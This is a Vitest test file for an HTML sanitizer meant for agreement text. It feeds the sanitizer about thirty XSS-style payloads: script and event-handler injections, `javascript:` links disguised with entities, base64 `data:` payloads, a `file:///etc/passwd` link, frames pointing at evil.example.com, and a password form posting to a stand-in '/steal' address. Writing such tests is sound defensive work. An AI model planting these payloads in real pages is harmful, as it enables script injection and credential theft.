import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '@/utils/sanitize'

/** Parses the cleaned text, so that checks look at what a browser would build from it. */
function parsed(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

function allAttributes(root: HTMLElement): { tag: string; name: string; value: string }[] {
  const out: { tag: string; name: string; value: string }[] = []
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const a of Array.from(el.attributes)) out.push({ tag: el.tagName.toLowerCase(), name: a.name, value: a.value })
  }
  return out
}

describe('sanitizeHtml: hostile markup', () => {
  const hostile: [string, string][] = [
    ['a script element', '<p>条款</p><script>window.hacked = 1</script>'],
    ['an event attribute on a picture', '<img src="https://zp.lanxi.example.com/a.png" onerror="window.hacked=1">'],
    ['an event attribute on a paragraph', '<p onclick="window.hacked=1" onmouseover="x()">条款</p>'],
    ['a javascript: link', '<a href="javascript:window.hacked=1">点我</a>'],
    ['a javascript: link in capitals with spaces', '<a href="  JaVaScRiPt:alert(1)">点我</a>'],
    ['a javascript: link split by a tab entity', '<a href="jav&#x09;ascript:alert(1)">点我</a>'],
    ['a javascript: link written with entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">点我</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>'],
    ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
    ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
    ['a file: link', '<a href="file:///etc/passwd">点我</a>'],
    ['an app scheme link', '<a href="intent://scan/#Intent;scheme=zxing;end">点我</a>'],
    ['an app scheme with digits in its name', '<a href="snssdk1128://user/profile/1">点我</a>'],
    ['an iframe', '<iframe src="https://evil.example.com/"></iframe>'],
    ['a frame set', '<frameset><frame src="https://evil.example.com/"></frameset>'],
    ['a form with fields', '<form action="https://evil.example.com/steal"><input name="pwd" type="password"><button>提交</button></form>'],
    ['a style element', '<style>body{display:none}</style><p>条款</p>'],
    ['a style attribute', '<div style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example.com/x)">遮罩</div>'],
    ['a class of the app', '<div class="van-overlay lx-page--top">遮罩</div>'],
    ['an svg with onload', '<svg onload="window.hacked=1"><circle r="5"/></svg>'],
    ['an object and an embed', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example.com/">'],
    ['a base address', '<base href="https://evil.example.com/"><a href="x">点我</a>'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example.com/x.css">'],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>">'],
    ['a template', '<template><img src=x onerror="window.hacked=1"></template>'],
    ['a math element', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
    ['a srcset with a script address', '<img src="https://zp.lanxi.example.com/a.png" srcset="javascript:alert(1) 1x">'],
    ['data attributes', '<p data-bind="click: steal" data-src="javascript:alert(1)">条款</p>'],
    ['a form action on a button outside a form', '<button formaction="javascript:alert(1)">提交</button>'],
  ]

  it.each(hostile)('%s leaves nothing that can run, load or cover the page', (_name, html) => {
    const root = parsed(html)
    const forbiddenTags = ['script', 'style', 'iframe', 'frame', 'frameset', 'form', 'input', 'button', 'svg', 'object', 'embed', 'meta', 'base', 'link', 'template', 'noscript', 'math']
    for (const tag of forbiddenTags) expect(root.querySelector(tag), tag).toBeNull()
    for (const a of allAttributes(root)) {
      expect(a.name.startsWith('on'), `${a.tag} ${a.name}`).toBe(false)
      expect(['style', 'class', 'srcset', 'formaction', 'action'].includes(a.name), `${a.tag} ${a.name}`).toBe(false)
      expect(a.name.startsWith('data-'), `${a.tag} ${a.name}`).toBe(false)
      if (['href', 'src', 'xlink:href'].includes(a.name)) {
        expect(a.value.replace(/\s/g, ''), `${a.tag} ${a.name}`).toMatch(/^(https?:|mailto:|tel:|[^a-z:]*$|[a-z0-9./_-]+$)/i)
      }
    }
  })

  it('keeps the text around what it removes', () => {
    expect(parsed('<p onclick="x()">第一条</p><script>bad()</script><p>第二条</p>').textContent).toBe('第一条第二条')
  })
})

describe('sanitizeHtml: what an agreement needs', () => {
  it('keeps headings, paragraphs, emphasis, lists, tables and breaks', () => {
    const html = '<h3>第一章</h3><p>本协议<strong>重要</strong>，<em>请阅读</em><br>全文。</p><ul><li>一</li></ul><ol><li>二</li></ol><table><tbody><tr><td>甲</td></tr></tbody></table>'
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([
    ['https link', '<a href="https://zp.lanxi.example.com/help">帮助</a>'],
    ['http link', '<a href="http://zp.lanxi.example.com/help">帮助</a>'],
    ['mail link', '<a href="mailto:hr@lanxi.example.com">邮件</a>'],
    ['phone link', '<a href="tel:0795-12345678">电话</a>'],
    ['relative picture', '<img src="/static/img/logo.png">'],
    ['relative link with digits', '<a href="v2/help.html">帮助</a>'],
    ['https picture with alt', '<img src="https://zp.lanxi.example.com/a.png" alt="图">'],
  ])('keeps a %s', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([[''], [undefined], [null], [42], [{ html: '<p>x</p>' }]])('gives "" for %s', (value) => {
    expect(sanitizeHtml(value as unknown as string)).toBe('')
  })
})
